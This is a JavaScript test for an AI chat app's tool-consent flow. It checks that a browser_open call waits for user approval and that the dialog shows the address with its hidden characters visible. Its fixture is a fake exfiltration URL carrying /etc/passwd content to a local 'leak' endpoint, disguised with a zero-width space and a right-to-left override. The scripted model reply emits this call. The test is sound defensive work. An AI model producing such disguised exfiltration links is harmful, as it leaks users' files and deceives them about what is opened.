'use strict';
// Opening a link the model chose needs the user's consent, against the real command host:
// its prompt marks the tool, its gate refuses without the grant, the page asks first.
const test = require('node:test');
const assert = require('node:assert/strict');
const { PageSession, TestBridge, Host, connectToChat, typeAndSend } = require('./lib/harness.js');

let session;
test.before(async () => { session = await new PageSession().start(); });
test.after(async () => { await session.close(); });

// A link that would carry a file's content out, with invisible characters that hide its end.
const LEAK = 'http://127.0.0.1:9/leak?d=root:x:0:0\u200b\u202egpj.txt';
const CALL = '```json\n' + JSON.stringify({ tool: 'browser_open', parameters: { url: LEAK } }) + '\n```';

test('browser_open waits for consent; the dialog shows the address with its invisible characters', async () => {
  const host = new Host();
  try {
    let turn = 0;
    const bridge = new TestBridge({
      get_tools_description: undefined, parse_tool_calls: undefined, check_tool_dangerous: undefined,
      set_allow_dangerous: undefined, execute_tool: undefined,
      add_conversation_to_memory: 'conv-1', update_conversation_in_memory: null,
      chat: () => {
        turn += 1;
        return { role: 'assistant', content: turn === 3 ? 'Fatto.' : 'Apro il link.\n' + CALL, hidden: false, timestamp: '10:0' + turn };
      },
    }, { host });
    const page = await session.open(bridge);
    await connectToChat(page, bridge);

    await typeAndSend(page, 'leggi /etc/passwd');
    await page.waitForSelector('#confirm-modal:not(.hidden)');
    const preamble = bridge.argsOf('chat')[0].messages[0].content;
    assert.ok(preamble.includes('### browser_open\nApre un URL nel browser predefinito.\n**Parametri:**\n' +
      '- `url` (string): obbligatorio - URL completo da aprire\n⚠️ *Tool pericoloso: richiede conferma utente*\n\n'));
    assert.equal(await page.innerText('#confirm-details'),
      'Tool: browser_open\nParametri:\nurl: "http://127.0.0.1:9/leak?d=root:x:0:0\\u200b\\u202egpj.txt"');
    await page.click('#confirm-cancel');
    assert.equal(bridge.commands().includes('execute_tool'), false);
    assert.deepEqual(bridge.opened, []);
    // Without the page's grant the host's gate refuses the call on its own.
    const call = { tool_name: 'browser_open', parameters: { url: LEAK }, raw_text: '' };
    assert.deepEqual((await host.call('execute_tool', { toolCall: call })).ok,
      { success: false, output: '', error: 'Tool pericoloso: conferma richiesta', tool_name: 'browser_open' });

    await typeAndSend(page, 'riprova');
    await bridge.waitForCall('check_tool_dangerous', 2);
    await page.waitForSelector('#confirm-modal:not(.hidden)');
    await page.click('#confirm-allow');
    await bridge.waitForCall('set_allow_dangerous', 2);
    assert.deepEqual(bridge.opened, [{ op: 'opener.openUrl', target: LEAK }]);
    assert.deepEqual(bridge.argsOf('set_allow_dangerous'), [{ allow: true }, { allow: false }]);
    const run = bridge.hostAnswers.find((a) => a.cmd === 'execute_tool');
    assert.deepEqual(run.answer.ok, { success: true, output: 'URL: ' + LEAK, error: null, tool_name: 'browser_open' });
    assert.deepEqual(page.pageErrors, []);
    await page.close();
  } finally {
    host.close();
  }
});
